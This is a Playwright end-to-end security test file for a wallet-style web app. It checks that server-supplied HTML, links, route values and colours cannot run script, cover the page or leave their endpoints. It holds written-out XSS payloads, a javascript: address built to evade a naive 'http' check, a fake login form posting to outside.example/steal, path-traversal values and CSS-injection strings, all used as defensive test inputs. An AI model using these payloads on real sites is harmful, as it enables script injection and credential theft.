// Server content is untrusted: HTML shows without running anything, a server-given address opens only
// when it is http(s), and a path built from a route or server value stays under its own endpoint.
// New screens add their places to the three tables.
import type { Page, Request } from '@playwright/test';
import { expect, seedStorage, test } from './fixtures';
import { API_PATH_PREFIX, MEMBER_SESSION, armDemo, enText } from './demo-control';

// Every way markup can run script; each one reports to window.__ran when it runs.
const SCRIPTED_HTML = [
  '<h4 id="untrusted-marker">Server text</h4>',
  '<img src="x" alt="" onerror="window.__ran.push(\'img onerror\')">',
  '<script>window.__ran.push("script")</script>',
  '<a id="untrusted-link" href="javascript:window.__ran.push(\'javascript link\')">Read more</a>',
  '<svg onload="window.__ran.push(\'svg onload\')"><circle r="1"></circle></svg>',
  '<iframe src="javascript:parent.__ran.push(\'iframe\')"></iframe>',
  '<form action="javascript:window.__ran.push(\'form\')"><button id="untrusted-submit">Go</button></form>',
].join('');

// Every way markup can restyle or cover the app, or post what a member types elsewhere; none of it may
// survive, and nothing may load from outside.example.
const COVERING_HTML = [
  '<h4 id="untrusted-marker">Server text</h4>',
  '<style>#root{display:none}@import url(https://outside.example/import.css);</style>',
  '<div id="untrusted-cover" style="position:fixed;inset:0;z-index:99999;background:url(https://outside.example/cover.png)">Log in again</div>',
  '<form id="untrusted-form" action="https://outside.example/steal" method="post">',
  '<input name="username"><input type="password" name="password"><select name="s"><option>a</option></select>',
  '<textarea name="t"></textarea><button id="untrusted-submit">Log in</button></form>',
  '<svg width="10" height="10"><rect width="10" height="10" fill="url(https://outside.example/paint.svg#p)"></rect></svg>',
  '<a id="untrusted-news" href="https://outside.example/news">News</a>',
].join('');

// carries "http" too, so a check that the address merely contains "http" does not stop it
const JAVASCRIPT_ADDRESS = "javascript:window.__ran.push('address')//http://example.com";

/**
 * Call it before `goto`, because the init script takes effect from the next document on. The
 * returned object is live: its lists go on filling after the return, so read them at the end of a
 * test.
 */
async function watchScripts(page: Page): Promise<{ dialogs: string[]; popups: string[] }> {
  const seen = { dialogs: [] as string[], popups: [] as string[] };
  // Runs ahead of the page's own scripts, so the payloads find an array to push to. It runs again
  // for each new document, which starts the list afresh.
  await page.addInitScript(() => {
    (window as unknown as { __ran: string[] }).__ran = [];
  });
  // With a listener attached, Playwright leaves dialogs to the listener. Without the dismissal an
  // open `alert` would block the page and the test with it.
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // Listens on the context, where pages opened by `window.open` or a `_blank` link are reported.
  // The test's own page exists already and is not counted.
  page.context().on('page', (popup) => seen.popups.push(popup.url()));
  return seen;
}

/**
 * If the init script did not run, this gives undefined instead of an empty array, so the
 * comparison with `[]` fails instead of passing unnoticed.
 */
const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran: string[] }).__ran);

/**
 * One row yields two tests, one with `SCRIPTED_HTML` and one with `COVERING_HTML`. That is why
 * `arm` receives the payload as an argument instead of holding its own.
 */
interface HtmlPlace {
  name: string;
  member: boolean;
  address: string;
  /** Hands the payload to the app before it loads. */
  arm: (page: Page, html: string) => Promise<void>;
  /** Brings the HTML on screen once the page has loaded (a tooltip), when it is not there at once. */
  show?: (page: Page) => Promise<void>;
}

/**
 * Takes the path and data when a table is built and returns the function that arms a page later,
 * when the test runs. Rows can therefore use the result directly as their `arm`.
 */
const visitorAnswer = (path: string, data: unknown) => (page: Page) => armDemo(page, { answers: { [path]: data } });

/**
 * The tuples hold the test name, the page to open, the API path to answer and a builder for the
 * answer. Where an answer has two HTML fields, each gets its own row with the other left empty:
 * filling both could draw `#untrusted-marker` twice, and a locator that matches two elements fails
 * its text check.
 */
const HTML_PLACES: HtmlPlace[] = [
  ...(
    [
      ['about-us certificate text', '/about-us', '/about-us', (html: string) => ({ description: html, description_2: '' })],
      ['about-us business plan', '/about-us', '/about-us', (html: string) => ({ description: '', description_2: html })],
      ['company profile certificate text', '/about-company', '/about-us', (html: string) => ({ description: html, description_2: '' })],
      ['company profile business plan', '/about-company', '/about-us', (html: string) => ({ description: '', description_2: html })],
      ['event details', '/event-details', '/event-desc', (html: string) => ({ image_url: '', title: 'Event', description: html })],
      [
        'picture tutorial step',
        '/tutorial/images',
        '/tutorial-desc',
        (html: string) => ({ title: 'Steps', list: [{ seq_no: 1, image_url: '', description: html }] }),
      ],
    ] as const
  ).map(
    ([name, address, path, data]): HtmlPlace => ({
      name,
      member: false,
      address,
      // `data(html)` is called here, inside `arm`, because the payload differs between the two
      // suites and is not known when the table is built.
      arm: (page, html) => visitorAnswer(path, data(html))(page),
    }),
  ),
  {
    name: 'privacy policy page',
    member: false,
    address: '/privacy-policy',
    // This endpoint's answer is the bare HTML string, not an object with a field for it.
    arm: (page, html) => armDemo(page, { answers: { '/policy': html } }),
  },
  {
    name: 'maintenance message',
    member: false,
    address: '/home',
    // The message travels in the seeded scenario and not in an armed answer, because maintenance
    // is itself part of that scenario.
    arm: (page, html) =>
      seedStorage(page, {
        orlune_demo_scenario: JSON.stringify({ maintenance: { status: true, message: html } }),
      }),
  },
  // the deposit page's exchange note: a translation text drawn as HTML in a tooltip
  {
    name: 'deposit exchange tooltip',
    member: true,
    address: '/wallet/deposit/',
    // Replaces a single English text, so the payload reaches the page as a translation and not as
    // the answer to a data read.
    arm: (page, html) => seedStorage(page, { orlune_demo_scenario: JSON.stringify({ texts: { en: { deposit_exchange_desc: html } } }) }),
    // the page may still move under the pointer as its reads arrive: hover again until the tip shows
    show: (page) =>
      expect(async () => {
        await page.getByText('How is my deposit exchanged?').hover();
        // The short timeout matters: a hover that misses gives up after 2 seconds and `toPass`
        // hovers again, instead of spending the longer default wait on one try.
        await expect(page.getByRole('tooltip')).toBeVisible({ timeout: 2_000 });
      }).toPass(),
  },
  {
    name: 'P2P payment-received tip',
    member: true,
    address: '/payment/P2P-RECEIVED',
    arm: (page, html) =>
      armDemo(page, {
        answers: {
          '/order/matches/P2P-RECEIVED': {
            title: 'USDT / MYR',
            is_payment_received: 1,
            payment_received: { option: [{ code: 'FULL', text: 'Full amount' }], tip: html },
          },
        },
      }),
    // The tip comes on screen through this button, so the suites can look for the marker only
    // after the click.
    show: (page) => page.getByRole('button', { name: enText('payment_receive') }).click(),
  },
];

/**
 * `arm` runs before navigation and `open` after it. `open` mostly just presses; the suite itself
 * checks afterwards that no script ran, no page or dialog opened and the address stayed the same.
 */
interface AddressPlace {
  name: string;
  member: boolean;
  address: string;
  arm: (page: Page) => Promise<void>;
  /** Reaches the control that opens the server-given address and presses it. */
  open: (page: Page) => Promise<void>;
}

const ADDRESS_PLACES: AddressPlace[] = [
  ...(
    [
      ['Android package badge', 'APK', 'APKImg'],
      ['Google Play badge', 'ANDROID', 'GooglePlayImg'],
      ['App Store badge', 'IOS', 'AppleStoreImg'],
    ] as const
  ).map(
    ([name, key, badge]): AddressPlace => ({
      name: `download page ${name}`,
      member: false,
      address: '/download',
      arm: visitorAnswer('/app/setting', { [key]: { app_download_path: JAVASCRIPT_ADDRESS } }),
      open: (page) => page.getByRole('button', { name: badge }).click(),
    }),
  ),
  {
    name: 'download page slide deck',
    member: false,
    address: '/download',
    arm: visitorAnswer('/app/setting', { PPT: { app_download_path: JAVASCRIPT_ADDRESS } }),
    open: (page) => page.getByRole('button', { name: enText('download_ppt') }).click(),
  },
  ...(
    [
      ['download-now on an Android phone', 'APK'],
      ['download-now on an iPhone', 'IOS'],
    ] as const
  ).map(
    ([name, key]): AddressPlace => ({
      name,
      member: false,
      address: '/download-now',
      // Both rows arm the same endpoint under their own key. Only the iPhone row changes the user
      // agent; the Android row keeps the one the browser is set up with.
      arm: async (page) => {
        await visitorAnswer('/app/setting', { [key]: { app_download_path: JAVASCRIPT_ADDRESS } })(page);
        if (key === 'IOS')
          await page.addInitScript(() => {
            // Defines the property on `navigator` itself, where it hides the inherited getter. As
            // an init script it is in place before the app first reads the user agent.
            Object.defineProperty(navigator, 'userAgent', { get: () => 'Mozilla/5.0 (iPhone; CPU iPhone OS 17_0 like Mac OS X)' });
          });
      },
      // the page redirects by itself once the setting arrives
      open: (page) => page.waitForLoadState('networkidle'),
    }),
  ),
  {
    name: 'tutorial video frame',
    member: false,
    address: '/tutorial/video',
    arm: visitorAnswer('/tutorial-video', { title: 'Tour', video_link: JAVASCRIPT_ADDRESS }),
    // Nothing is pressed here, as a frame would load by itself. The heading is awaited first
    // because it shows that the answer has been drawn; counting frames on a page still empty would
    // give 0 for the wrong reason.
    open: async (page) => {
      await expect(page.getByRole('heading', { name: /Tour/ })).toBeVisible();
      await expect(page.locator('iframe')).toHaveCount(0);
    },
  },
  {
    name: 'maintenance chat button',
    member: false,
    address: '/home',
    // Two preparations are needed: the scenario puts the app under maintenance, and the answer
    // gives the chat button its address.
    arm: async (page) => {
      await seedStorage(page, {
        orlune_demo_scenario: JSON.stringify({ maintenance: { status: true, message: '' } }),
      });
      await armDemo(page, { answers: { '/onlinechat': { url: JAVASCRIPT_ADDRESS } } });
    },
    open: (page) => page.getByRole('button', { name: enText('live_support') }).click(),
  },
  {
    name: 'live chat of the floating toolbar',
    member: false,
    address: '/home',
    // Arms the same chat answer as the maintenance row but without the maintenance scenario, so
    // the ordinary page and its toolbar are what get drawn.
    arm: (page) => armDemo(page, { answers: { '/onlinechat': { url: JAVASCRIPT_ADDRESS } } }),
    open: (page) => page.getByRole('button', { name: enText('live_chat') }).click(),
  },
  {
    name: 'social link of the sidebar',
    member: false,
    address: '/home',
    arm: (page) =>
      armDemo(page, {
        answers: {
          '/social-media': [{ name: 'Untrusted', url: JAVASCRIPT_ADDRESS, icon_path: '/logo/favicon.ico' }],
        },
      }),
    open: async (page) => {
      await page
        .getByRole('button', { name: enText('menu') })
        .first()
        .click();
      // Accepts either role, because the entry may be drawn as a link or as a button depending on
      // what the app does with the address.
      const link = page
        .getByRole('link', { name: 'Untrusted' })
        .or(page.getByRole('button', { name: 'Untrusted' }));
      // an address that is not http(s) may not even be drawn as a link: then nothing can open it
      if ((await link.count()) > 0) await link.first().click();
    },
  },
  // a payment provider's own page (`url`) and the payment page a purchase answers with (`redirect_url`)
  {
    name: "payment provider's own page",
    member: true,
    address: '/wallet/buy-sell',
    arm: (page) =>
      armDemo(page, {
        answers: {
          '/buy-sell/list': [{ name: 'Untrusted Pay', provider_code: 'UNTRUSTED', seq: 1, url: JAVASCRIPT_ADDRESS, input: [] }],
        },
      }),
    // Picking the provider is the whole action in this row: its own `url` is what the app could
    // open on selection, so no form is filled in.
    open: async (page) => {
      await page.getByRole('combobox', { name: enText('choose_provider') }).click();
      await page.getByRole('listbox').getByRole('option', { name: 'Untrusted Pay' }).click();
    },
  },
  {
    name: 'payment page of a purchase',
    member: true,
    address: '/wallet/buy-sell',
    // Replaces only the answer to the purchase request. The provider list stays the demo's own,
    // which is where the option chosen below comes from.
    arm: (page) => armDemo(page, { answers: { '/buy-sell/request/provider': { redirect_url: JAVASCRIPT_ADDRESS } } }),
    open: async (page) => {
      await page.getByRole('combobox', { name: enText('choose_provider') }).click();
      await page.getByRole('listbox').getByRole('option', { name: 'Orlune Pay' }).click();
      await page.getByRole('spinbutton', { name: enText('amount') }).fill('100');
      await page.getByRole('textbox', { name: 'Card holder name' }).fill('Demo Member');
      await page.getByRole('checkbox').check();
      // Listens before the click so that a quick answer is not missed. Awaiting it afterwards
      // makes sure `redirect_url` has reached the page before the suite checks that nothing
      // opened.
      const sent = page.waitForResponse((response) => response.url().includes('/buy-sell/request/provider'));
      // The pattern requires a number in the label: "Buy 23.5 USDT" matches and "Buy USDT" does
      // not. The click therefore waits until the button shows an amount.
      await page.getByRole('button', { name: /^Buy [\d.]+ USDT$/ }).click();
      await sent;
    },
  },
];

// the deposit page's on-ramp: its payment page (after an order, and to continue one) and its terms documents
async function chooseOnRampNetwork(page: Page): Promise<void> {
  // The first step of each on-ramp row; the controls those rows press in the on-ramp section are
  // used after a network has been picked.
  await page.getByRole('combobox', { name: enText('select_config_code') }).click();
  await page.getByRole('option', { name: 'TRC20' }).click();
}
/**
 * Limits the search to the on-ramp's region, so that a checkbox or button elsewhere on the deposit
 * page cannot be matched by mistake.
 */
const onRampSection = (page: Page) => page.getByRole('region', { name: enText('other_methods') });
/**
 * The order number must agree with the last segment of the order path armed in the ongoing-order
 * row, or the read for this order would miss its prepared answer.
 */
const PENDING_ORDER = { status: 'PENDING', redirect_url: JAVASCRIPT_ADDRESS, order_no: 'CO1' };
// Runs while the file loads and must stay above the `describe` loop over `ADDRESS_PLACES`. Tests
// are created as that loop runs, so rows added after it would get none.
ADDRESS_PLACES.push(
  {
    name: 'on-ramp payment page of a new order',
    member: true,
    address: '/wallet/deposit/',
    arm: (page) =>
      armDemo(page, { answers: { '/changelly/orders/fiat-to-crypto/create': { order_no: '', redirect_url: JAVASCRIPT_ADDRESS } } }),
    open: async (page) => {
      await chooseOnRampNetwork(page);
      await onRampSection(page).getByRole('checkbox').check();
      await onRampSection(page).getByRole('button', { name: /^Buy / }).click();
      // The pending text shows that the app has handled the order's answer, address included,
      // before the suite looks for effects.
      await expect(page.getByText(enText('deposit_pending_desc'))).toBeVisible();
    },
  },
  {
    name: 'on-ramp payment page of an ongoing order',
    member: true,
    address: '/wallet/deposit/',
    // The setup answer makes the page offer the pending order, and the second answer covers a read
    // of that order by its number.
    arm: (page) => armDemo(page, { answers: { '/changelly/setup': { active_transaction: PENDING_ORDER, documents: [] }, '/changelly/orders/get/CO1': {} } }),
    open: async (page) => {
      await chooseOnRampNetwork(page);
      await onRampSection(page).getByRole('button', { name: enText('countinue_payment') }).click();
      await expect(page.getByText(enText('deposit_pending_desc'))).toBeVisible();
    },
  },
  ...[0, 1, 2].map(
    (index): AddressPlace => ({
      name: `on-ramp terms document ${index + 1}`,
      member: true,
      address: '/wallet/deposit/',
      // All three documents carry the address, and the row's index decides which one is pressed:
      // index 0 is the test for document 1, index 2 the one for document 3.
      arm: (page) =>
        armDemo(page, {
          answers: { '/changelly/setup': { active_transaction: null, documents: [0, 1, 2].map(() => ({ value: JAVASCRIPT_ADDRESS })) } },
        }),
      open: async (page) => {
        await chooseOnRampNetwork(page);
        await onRampSection(page).locator('label').getByRole('button').nth(index).click();
      },
    }),
  ),
);

/**
 * `touches` and `endpoint` work as a pair: the first picks the requests to judge, the second says
 * where those may go. `touches` has to be the wider one, because a path that has left its endpoint
 * no longer contains the endpoint's name.
 */
interface PathPlace {
  name: string;
  /** A route or server value carrying "../x" that ends up in a request path. */
  address: string;
  member: boolean;
  /**
   * Left out when the value comes from the route itself and needs no prepared answer, as in the
   * gateway row.
   */
  arm?: (page: Page) => Promise<void>;
  /** The endpoint (first path segments after the API prefix) the value may land in, and where it may not. */
  endpoint: RegExp;
  touches: (request: Request) => boolean;
  /** The member's action that puts the value into a request, once the page has loaded. */
  press?: (page: Page) => Promise<void>;
}

const PATH_PLACES: PathPlace[] = [
  {
    name: 'event id of the event list',
    address: '/event',
    member: false,
    arm: visitorAnswer('/event-list', [{ id: '../x', title: 'Odd event', file_url: '', view: 1, date_time: '' }]),
    endpoint: /^\/event-(list|desc)$/,
    // If the id were joined on unescaped, `/event-desc/../x` would be normalised to `/x`. The `x$`
    // branch picks that request up, and `endpoint` then rejects it.
    touches: (request) => /\/(event-|x$)/.test(new URL(request.url()).pathname),
    press: (page) => page.getByRole('button', { name: enText('read_more') }).click(),
  },
  ...(
    [
      ['picture tutorial id of the list', '/tutorial/images'],
      ['video tutorial id of the list', '/tutorial/video'],
    ] as const
  ).map(
    ([name, address]): PathPlace => ({
      name,
      address,
      member: false,
      arm: visitorAnswer('/tutorial-list', [{ id: '../x', title: 'Odd tutorial' }]),
      endpoint: /^\/tutorial-(list|desc|video)$/,
      // Works as in the event row. The loose `tutorial` branch takes in the list, description and
      // video reads alike, so one row shape serves both tutorial pages.
      touches: (request) => /\/(tutorial|x$)/.test(new URL(request.url()).pathname),
      press: (page) => page.getByRole('button', { name: /Odd tutorial/ }).click(),
    }),
  ),
  {
    name: 'gateway language',
    address: '/gateway/demo-member-token/..%2Fx',
    member: false,
    endpoint: /^\/locales\/[A-Za-z]{2,3}(-[A-Za-z0-9]{2,8})*\/(common|validation)\.json$/,
    // The language is a middle segment of the locale path. `zh-CN/common.json` fits the endpoint
    // pattern, while a language containing dots, a slash or a percent sign does not.
    touches: (request) =>
      new URL(request.url()).pathname.includes('/locales/') || new URL(request.url()).pathname.endsWith('/x'),
  },  {
    name: 'order id of the P2P payment page',
    address: '/payment/..%2Fx',
    member: true,
    // The value keeps its encoded slash: `..%2Fx` is a single segment to the URL parser, not a
    // step up, so the request stays below `/order/matches/`. The answer is armed under that
    // encoded form for the same reason.
    arm: (page) => armDemo(page, { answers: { '/order/matches/..%2Fx': { title: 'Odd order', is_appeal: 1 } } }),
    endpoint: /^\/order\/matches\/(appeal\/)?\.\.%2Fx$/,
    touches: (request) => /\/(order\/|x$)/.test(new URL(request.url()).pathname),
    // Sends a second request built from the same route value; the optional `appeal/` in the
    // endpoint pattern leaves room for it.
    press: (page) => page.getByRole('button', { name: enText('appeal') }).click(),
  },
];

test.describe('server HTML runs no script', () => {
  for (const place of HTML_PLACES) {
    test(place.name, async ({ page }) => {
      // Order matters here: the watcher, the session and the payload all have to be in place
      // before `goto` loads the app.
      const seen = await watchScripts(page);
      if (place.member) await seedStorage(page, MEMBER_SESSION);
      await place.arm(page, SCRIPTED_HTML);
      await page.goto(place.address);
      await place.show?.(page);

      // Checked first because it shows that the payload really was drawn. Without it, the checks
      // for absent scripts would also hold on a page that shows nothing.
      await expect(page.locator('#untrusted-marker')).toHaveText('Server text');
      const link = page.locator('#untrusted-link');
      // The link may be kept without its address or removed altogether, and both are accepted. If
      // it is there, it is pressed as a member would press it.
      if ((await link.count()) > 0) {
        // Leading blanks and letter case are allowed for because browsers ignore both when they
        // read a scheme. A missing `href` counts as an empty one.
        expect((await link.getAttribute('href')) ?? '').not.toMatch(/^\s*javascript:/i);
        await link.click();
      }
      const submit = page.locator('#untrusted-submit');
      if ((await submit.count()) > 0) await submit.click();
      // Image errors, frames and form actions take effect after the click returns, so they get a
      // moment to report before the list is read.
      await page.waitForTimeout(300);
      expect(await ran(page)).toEqual([]);
      expect(seen.dialogs).toEqual([]);
      // Looks for what is left in the markup as well, since a handler that has not fired yet would
      // leave no entry in `__ran`. The search stays inside `#root` because the host page has
      // scripts of its own.
      await expect(page.locator('#root script, #root iframe, #root [onerror], #root [onload]')).toHaveCount(
        0,
      );
    });
  }
});

test.describe('server HTML cannot restyle or cover the app, nor post elsewhere', () => {
  for (const place of HTML_PLACES) {
    test(place.name, async ({ page }) => {
      const outside: string[] = [];
      page.on('request', (request) => {
        // Compares the host name exactly, so a request to the app's own server that merely
        // mentions the outside host is not counted.
        if (new URL(request.url()).hostname === 'outside.example') outside.push(request.url());
      });
      if (place.member) await seedStorage(page, MEMBER_SESSION);
      await place.arm(page, COVERING_HTML);
      await page.goto(place.address);
      await place.show?.(page);

      const marker = page.locator('#untrusted-marker');
      await expect(marker).toHaveText('Server text');
      await expect(page.locator('#root')).toBeVisible();
      // the element that draws the server HTML
      const content = marker.locator('xpath=..');
      // Searches below the marker's parent and not on the parent itself, which belongs to the app
      // and may have a style of its own.
      await expect(content.locator('style, [style], form, input, button, select, textarea')).toHaveCount(0);
      // A `fill` attribute can load an outside file without any `style`, so it needs a check of
      // its own.
      await expect(content.locator('[fill*="url("]')).toHaveCount(0);
      // what was the covering layer is plain text in the flow
      await expect(page.locator('#untrusted-cover')).toHaveCSS('position', 'static');
      const news = page.locator('#untrusted-news');
      // The plain news link is meant to survive: ordinary addresses stay usable, but open in a new
      // tab that gets no handle on the app's window.
      await expect(news).toHaveAttribute('target', '_blank');
      await expect(news).toHaveAttribute('rel', 'noopener noreferrer');
      // Pictures and style sheets load late, so the list of outside requests is read after the
      // network has gone quiet.
      await page.waitForLoadState('networkidle');
      expect(outside).toEqual([]);
    });
  }
});

test.describe('a server-given javascript: address opens nothing', () => {
  for (const place of ADDRESS_PLACES) {
    test(place.name, async ({ page }) => {
      const seen = await watchScripts(page);
      if (place.member) await seedStorage(page, MEMBER_SESSION);
      await place.arm(page);
      await page.goto(place.address);
      // Read from the page instead of taken from `place.address`, because the app may change its
      // own address while loading.
      const before = page.url();
      await place.open(page);
      await page.waitForTimeout(300);
      expect(await ran(page)).toEqual([]);
      expect(seen.popups).toEqual([]);
      expect(seen.dialogs).toEqual([]);
      // Covers the case in which no script runs but the page is still led away from where it was.
      expect(page.url()).toBe(before);
    });
  }
});

test.describe('a path built from a route or server value stays under its endpoint', () => {
  for (const place of PATH_PLACES) {
    test(place.name, async ({ page }) => {
      // Keeps the request objects and not just their paths, so that a failure can name the method
      // and the full address.
      const touched: Request[] = [];
      page.on('request', (request) => {
        // The listener is added before `goto`, so it sees the first reads too. The prefix test
        // drops scripts and pictures, which are not API calls.
        if (new URL(request.url()).pathname.startsWith(API_PATH_PREFIX) && place.touches(request))
          touched.push(request);
      });
      if (place.member) await seedStorage(page, MEMBER_SESSION);
      await place.arm?.(page);
      await page.goto(place.address);
      await page.waitForLoadState('networkidle');
      // The press comes after the first reads have settled, because the list entries it clicks
      // come from the armed answer. The second wait lets the request it causes be recorded.
      if (place.press) {
        await place.press(page);
        await page.waitForLoadState('networkidle');
      }
      for (const request of touched) {
        // Cuts the API prefix off so that the endpoint patterns can be anchored at the start:
        // prefix plus `/event-desc` becomes `/event-desc`.
        const path = new URL(request.url()).pathname.slice(API_PATH_PREFIX.length);
        expect(path, `${request.method()} ${request.url()}`).toMatch(place.endpoint);
      }
    });
  }
});

// Colours and styles a server sends may not become style-sheet code: each one would hide the app or
// cover it with an outside picture.
const HOSTILE_COLOURS = [
  'red}#root{display:none}.x{color:red',
  'red;position:fixed;inset:0;z-index:99999;background:url(https://outside.example/cover.png)',
];

/**
 * Has no `member` field, unlike the other tables, because the suite below seeds the session for
 * each row.
 */
interface StylePlace {
  name: string;
  address: string;
  arm: (page: Page, colour: string) => Promise<void>;
  /** The text drawn in the server's colour or style. */
  shows: string;
}

/**
 * A one-row, one-page report. The nick name is the text the suite searches for, so it must match
 * the row's `shows`.
 */
const rankingRow = (colour: string) => ({
  current_page: 1,
  last_page: 1,
  data: [{ id: 1, rank: 1, nick_name: 'Styled member', color_code: colour, agent_level: 'V1', commission_bonus_perc: '3%' }],
});

/**
 * One node without children. Value and translated value are the same text, so the suite finds it
 * whichever of the two the page draws.
 */
const teamNode = (colour: string) => [
  {
    username: 'styled_member',
    node_type: 'user',
    children_status: 0,
    children: [],
    extra_list: [{ label: 'status', translated_label: 'Status', value: 'Styled status', translated_value: 'Styled status', color_code: colour }],
  },
];

const STYLE_PLACES: StylePlace[] = [
  {
    name: 'team ranking row colour',
    address: '/member/best-team-glory-ranking-list',
    arm: (page, colour) => armDemo(page, { answers: { '/report/list': rankingRow(colour) } }),
    shows: 'Styled member',
  },
  {
    name: 'team tree line colour',
    address: '/member/group-member',
    arm: (page, colour) => armDemo(page, { answers: { '/friend-list/horizontal': teamNode(colour) } }),
    shows: 'Styled status',
  },
  {
    name: 'table header styles',
    address: '/pre-sales/list',
    arm: (page, colour) => {
      // The endpoint sends style objects, so the colour string is not inserted. Only its length is
      // used, to pick the picture name: the first colour has 35 characters and gives `h`, the
      // second has more than 40 and gives `b`. The `::after` entry would add text with no element
      // behind it.
      const style = { position: 'fixed', inset: 0, zIndex: 99999, background: `url(https://outside.example/${colour.length > 40 ? 'b' : 'h'}.png)`, '&::after': { content: '"Log in again"' } };
      // The body style also asks for `display: none`, which the visibility check would notice. The
      // cell's `code` equals the header's `param_name`, which ties the value to its column.
      return armDemo(page, {
        answers: {
          '/table/headers/sales_list': [{ param_name: 'product', label_name: 'Styled column', headSx: style, bodySx: { ...style, display: 'none' } }],
          '/table/data': { current_page: 1, last_page: 1, total_items: 1, data: [[{ code: 'product', value: 'Styled cell' }]] },
        },
      });
    },
    shows: 'Styled cell',
  },
];

test.describe('a server colour or style cannot restyle or cover the app', () => {
  for (const place of STYLE_PLACES) {
    for (const [index, colour] of HOSTILE_COLOURS.entries()) {
      // The number keeps titles distinct, as each place is tested once per colour: three places
      // and two colours make six tests.
      test(`${place.name} (${String(index + 1)})`, async ({ page }) => {
        const outside: string[] = [];
        page.on('request', (request) => {
          if (new URL(request.url()).hostname === 'outside.example') outside.push(request.url());
        });
        await seedStorage(page, MEMBER_SESSION);
        await place.arm(page, colour);
        await page.goto(place.address);
        const shown = page.getByText(place.shows).first();
        await expect(shown).toBeVisible();
        await expect(page.locator('#root')).toBeVisible();
        // The second colour asks for `position: fixed`; a computed `static` shows that this did
        // not reach the element holding the text.
        await expect(shown).toHaveCSS('position', 'static');
        // Either word means that the pseudo-element generates no text.
        expect(await shown.evaluate((node) => getComputedStyle(node, '::after').content)).toMatch(/^(none|normal)$/);
        // Reads the style elements as well, because a rule could be written there without changing
        // the one element measured above.
        const styleText = await page.evaluate(() => [...document.querySelectorAll('style')].map((node) => node.textContent).join('\n'));
        expect(styleText).not.toContain('outside.example');
        expect(styleText).not.toContain('#root{display:none}');
        await page.waitForLoadState('networkidle');
        expect(outside).toEqual([]);
      });
    }
  }
});

test('a server text of one endless word wraps instead of widening the page', async ({ page }) => {
  const word = 'W'.repeat(10_000);
  await page.setViewportSize({ width: 375, height: 812 });
  await armDemo(page, { answers: { '/event-list': [{ id: 1, title: word, file_url: '', view: 1, date_time: '' }] } });
  await page.goto('/event');
  // Searches for the first 50 letters instead of all 10,000, and asks only that the text is in the
  // document, as a wrapped or clipped title need not be fully on screen.
  await expect(page.getByText(word.slice(0, 50), { exact: false }).first()).toBeAttached();
  // An unbroken word pushes `scrollWidth` far beyond the viewport, while a wrapped one leaves it
  // at the 375 set above.
  const width = await page.evaluate(() => document.documentElement.scrollWidth);
  expect(width).toBeLessThanOrEqual(375);
});
